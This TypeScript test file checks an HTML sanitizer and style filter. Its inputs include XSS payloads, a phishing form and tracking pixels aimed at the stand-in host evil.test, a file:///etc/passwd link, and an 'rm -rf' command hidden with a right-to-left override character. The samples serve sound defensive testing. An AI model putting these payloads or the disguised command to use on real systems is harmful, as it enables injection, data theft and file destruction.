import katex from "katex";
import { afterEach, describe, expect, it, vi } from "vitest";

import { highlightCodeBlocks } from "./highlight";
import { stopHighlighterClock } from "./highlight-test-support";
import { makeNativePipeline } from "./marked-context";
import { isLocalAddress, sanitize, sanitizeSource } from "./sanitize";
import { filterStyle } from "./style-filter";

function parse(html: string) {
  const root = document.createElement("div");
  root.innerHTML = html;
  return root;
}

afterEach(() => {
  vi.restoreAllMocks();
});

describe("sanitize", () => {
  it("keeps rel but drops target and javascript: links", () => {
    const html = sanitize(
      '<a href="https://x.y" title="t" class="external-link" target="_blank" rel="noopener noreferrer">a</a>' +
        '<a href="javascript:alert(1)">b</a>',
    );
    expect(html).toContain('rel="noopener noreferrer"');
    expect(html).toContain('class="external-link"');
    expect(html).not.toContain("target=");
    expect(html).not.toContain("javascript:");
  });

  it("keeps a details block, removes scripts and styles with their content and event handlers", () => {
    const html = sanitize(
      "<details><summary>More</summary><p>in</p></details><script>alert(1)</script><style>p{}</style><img src=x onerror=alert(1)>",
    );
    expect(html).toBe('<details><summary>More</summary><p>in</p></details><img src="x">');
  });

  it("keeps the SVG KaTeX draws for roots and stretchy arrows", () => {
    const html = sanitize(katex.renderToString("\\sqrt{x} \\xrightarrow{f} \\overbrace{ab}", { throwOnError: false }));
    expect(html).toContain("<svg");
    expect(html).toContain("<path");
  });

  it("keeps MathML", () => {
    expect(sanitize(katex.renderToString("x^2"))).toContain("<math");
  });

  // Each element that could draw a control, load a page or plugin, or re-point the page's addresses.
  it.each([
    ["form", '<form action="https://evil.test/steal"><p>keep</p></form>', "form"],
    ["input", '<input type="password" name="pw"><p>keep</p>', "input"],
    ["button", "<button>Sign in</button><p>keep</p>", "button"],
    ["select", "<select><option>a</option></select><p>keep</p>", "select, option"],
    ["textarea", "<textarea>type here</textarea><p>keep</p>", "textarea"],
    ["iframe", '<iframe src="https://evil.test/"></iframe><p>keep</p>', "iframe"],
    ["object", '<object data="https://evil.test/x.swf"></object><p>keep</p>', "object"],
    ["embed", '<embed src="https://evil.test/x.swf"><p>keep</p>', "embed"],
    ["link", '<link rel="stylesheet" href="https://evil.test/x.css"><p>keep</p>', "link"],
    ["meta", '<meta http-equiv="refresh" content="0;url=https://evil.test/"><p>keep</p>', "meta"],
    ["base", '<base href="https://evil.test/"><p>keep</p>', "base"],
    ["dialog", "<dialog open>Session expired</dialog><p>keep</p>", "dialog"],
    ["svg use", '<svg><use href="https://evil.test/s.svg#a"></use></svg><p>keep</p>', "use"],
  ])("removes %s", (_name, html, selector) => {
    const root = parse(sanitize(html));
    expect(root.querySelector(selector)).toBeNull();
    expect(root.textContent).toContain("keep");
  });

  // Attributes that could lay an element over the window or borrow the app's own styles.
  it.each([
    ["a style that overlays", '<div style="position:fixed;inset:0;z-index:9999">Session expired</div>', "style"],
    ["a style that sizes", '<div style="width:100vw;height:100vh">x</div>', "style"],
    ["a layout class of the app", '<div class="fixed inset-0 z-50">x</div>', "class"],
    ["a component hook of the app", '<div data-component="dialog-overlay">x</div>', "data-component"],
    ["a popover", "<div popover>x</div>", "popover"],
    ["a background image", '<table background="https://evil.test/p.png"><tr><td>x</td></tr></table>', "background"],
    ["a source set", '<img src="pic.png" srcset="https://evil.test/p.png 2x">', "srcset"],
  ])("drops %s", (_name, html, attribute) => {
    const root = parse(sanitize(html));
    expect(root.querySelector(`[${attribute}]`)).toBeNull();
  });

  it.each([
    ["https://evil.test/pixel.png", false],
    ["http://127.0.0.1:9/track?d=secret", false],
    ["//evil.test/x.png", true], // resolves against the app's own scheme, which no remote host serves
    ["ftp://evil.test/x.png", false],
    ["ht\ttps://evil.test/x.png", false],
    ["file:///home/me/project/plot.png", true],
    ["data:image/png;base64,iVBORw0KGgo=", true],
    ["blob:velmor-app://localhost/0f2c", true],
    ["images/plot.png", true],
    ["../plot.png", true],
  ])("treats %s as local: %s", (address, local) => {
    expect(isLocalAddress(address)).toBe(local);
  });

  // Every link reaches the desktop's link handler, which opens web, mail and phone addresses outside
  // and nothing else; a link the handler did not see would move the window, if only to the app's own
  // pages through its router.
  it.each([
    ["a page of the app", '<a href="velmor-app://localhost/settings">x</a>', "velmor-app://localhost/settings"],
    ["a root-relative path", '<a href="/">x</a>', "/"],
    ["a fragment", '<a href="#top">x</a>', "#top"],
    ["a file", '<a href="file:///etc/passwd">x</a>', "file:///etc/passwd"],
    ["a web page with a class of its own", '<a href="https://x.y/" class="fixed inset-0">x</a>', "https://x.y/"],
    [
      "an SVG link",
      '<svg><a href="velmor-app://localhost/settings"><text>x</text></a></svg>',
      "velmor-app://localhost/settings",
    ],
    ["an SVG xlink", '<svg><a xlink:href="/settings"><text>x</text></a></svg>', "/settings"],
    ["a script address", '<a href="javascript:alert(1)">x</a>', null],
    ["a data address", '<a href="data:text/html,<script>alert(1)</script>">x</a>', null],
    ["an SVG script address", '<svg><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', null],
  ])("makes %s an external link", (_name, html, address) => {
    const root = parse(sanitize(html));
    const links = [...root.querySelectorAll("a")];
    expect(links).toHaveLength(1);
    expect(links[0].getAttribute("class")).toBe("external-link");
    expect(links[0].getAttribute("href")).toBe(address);
    expect(links[0].hasAttribute("xlink:href")).toBe(false);
  });

  it("shows a remote image as a link with its address instead of fetching it", () => {
    const root = parse(sanitize('<p><img src="https://evil.test/pixel.png?d=secret" alt="chart"></p>'));
    expect(root.querySelector("img")).toBeNull();
    const link = root.querySelector("a.remote-image.external-link");
    expect(link?.getAttribute("href")).toBe("https://evil.test/pixel.png?d=secret");
    expect(link?.textContent).toBe("chart (https://evil.test/pixel.png?d=secret)");
  });

  it.each([
    ["a project file", "file:///home/me/project/plot.png"],
    ["a data address", "data:image/png;base64,iVBORw0KGgo="],
    ["a relative path", "plot.png"],
  ])("still shows %s as an image", (_name, address) => {
    const root = parse(sanitize(`<img src="${address}" alt="plot">`));
    expect(root.querySelector("img")?.getAttribute("src")).toBe(address);
  });

  it("keeps task lists as marks, tables with their alignment and links", () => {
    const html = sanitize(
      '<ul><li><input type="checkbox" checked="" disabled="" /> done</li><li><input type="checkbox" disabled="" /> open</li></ul>' +
        '<table><thead><tr><th align="left">a</th></tr></thead><tbody><tr><td align="right">1</td></tr></tbody></table>' +
        '<p><a href="https://x.y" class="external-link" rel="noopener noreferrer">site</a></p>',
    );
    const root = parse(html);
    expect([...root.querySelectorAll("li")].map((item) => item.textContent)).toEqual(["☑ done", "☐ open"]);
    expect(root.querySelector("input")).toBeNull();
    expect(root.querySelector("td")?.getAttribute("align")).toBe("right");
    expect(root.querySelector("a.external-link")?.getAttribute("href")).toBe("https://x.y");
  });

  it("keeps KaTeX's own styles and classes but not a forged formula in the converter's HTML", () => {
    const forged = '<span class="katex"><span style="position:fixed;top:0">x</span></span>';
    const html = sanitize(sanitizeSource(forged) + katex.renderToString("\\frac{a}{b}", { throwOnError: false }));
    const root = parse(html);
    expect(root.querySelectorAll(".katex")).toHaveLength(1);
    expect(root.querySelector('[style*="fixed"]')).toBeNull();
    expect(root.querySelector(".katex .vlist")?.getAttribute("style")).toMatch(/^height:/);
  });

  it("keeps the highlighter's colours in a code block", async () => {
    stopHighlighterClock();
    const { html } = await highlightCodeBlocks('<pre><code class="language-ts">const a = 1;\n</code></pre>');
    const root = parse(sanitize(html));
    expect(root.querySelector("pre.shiki")).not.toBeNull();
    expect(root.querySelector("pre.shiki span[style*='color:var(--syntax-']")).not.toBeNull();
  });

  // "rm -rf ~/<RLO>txt.kcab" reads as "rm -rf ~/back.txt" unless the override is shown and stopped.
  it("marks each direction control in code, highlighted or inline, and leaves the text and prose as written", async () => {
    stopHighlighterClock();
    const command = "rm -rf ~/\u202Etxt.kcab\u2066 #\u2069";
    const native = async () =>
      `<pre><code class="language-sh">${command}\n</code></pre><p>run <code>${command}</code> in <b>\u202Bprose</b></p>`;
    const root = parse(sanitize((await makeNativePipeline(native)("ignored")).html));
    const marks = (selector: string) =>
      [...root.querySelectorAll(`${selector} [data-direction-control]`)].map((mark) => [
        mark.getAttribute("data-direction-control"),
        mark.textContent,
      ]);
    const expected = [
      ["U+202E", "\u202E"],
      ["U+2066", "\u2066"],
      ["U+2069", "\u2069"],
    ];
    expect(marks("pre.shiki")).toEqual(expected);
    expect(marks("p > code")).toEqual(expected);
    expect(marks("b")).toEqual([]);
    expect(root.querySelector("pre.shiki")?.textContent).toBe(`${command}\n`);
    expect(root.querySelector("p")?.textContent).toBe(`run ${command} in \u202Bprose`);
  });

  it("the native pipeline typesets math and highlights code after cleaning the converter's HTML", async () => {
    stopHighlighterClock();
    const native = async () =>
      '<div style="position:fixed;inset:0">cover</div><p>$x^2$</p><pre><code class="language-ts">let a = 1;\n</code></pre>';
    const root = parse(sanitize((await makeNativePipeline(native)("ignored")).html));
    expect(root.querySelector('[style*="fixed"]')).toBeNull();
    expect(root.textContent).toContain("cover");
    expect(root.querySelector(".katex")).not.toBeNull();
    expect(root.querySelector("pre.shiki span[style]")).not.toBeNull();
  });
});

describe("filterStyle", () => {
  it.each([
    ["height:1.2em;vertical-align:-0.25em", "height:1.2em;vertical-align:-0.25em"],
    ["top:-3.063em;margin-right:0.05em", "top:-3.063em;margin-right:0.05em"],
    ["color:var(--syntax-keyword);font-style:italic", "color:var(--syntax-keyword);font-style:italic"],
    ["background-color:transparent;color:#ff0000", "background-color:transparent;color:#ff0000"],
    ["position:relative;top:-0.5em", "position:relative;top:-0.5em"],
    ["position:fixed;inset:0", ""],
    ["position:absolute;z-index:99", ""],
    ["width:100vw;height:100px", ""],
    ["margin-right:-500em", ""],
    ["background-image:url(https://evil.test/p.png)", ""],
    ["color:red;transform:scale(40)", "color:red"],
    ["color:expression(alert(1))", ""],
  ])("%s keeps %j", (style, kept) => {
    expect(filterStyle(style)).toBe(kept);
  });
});
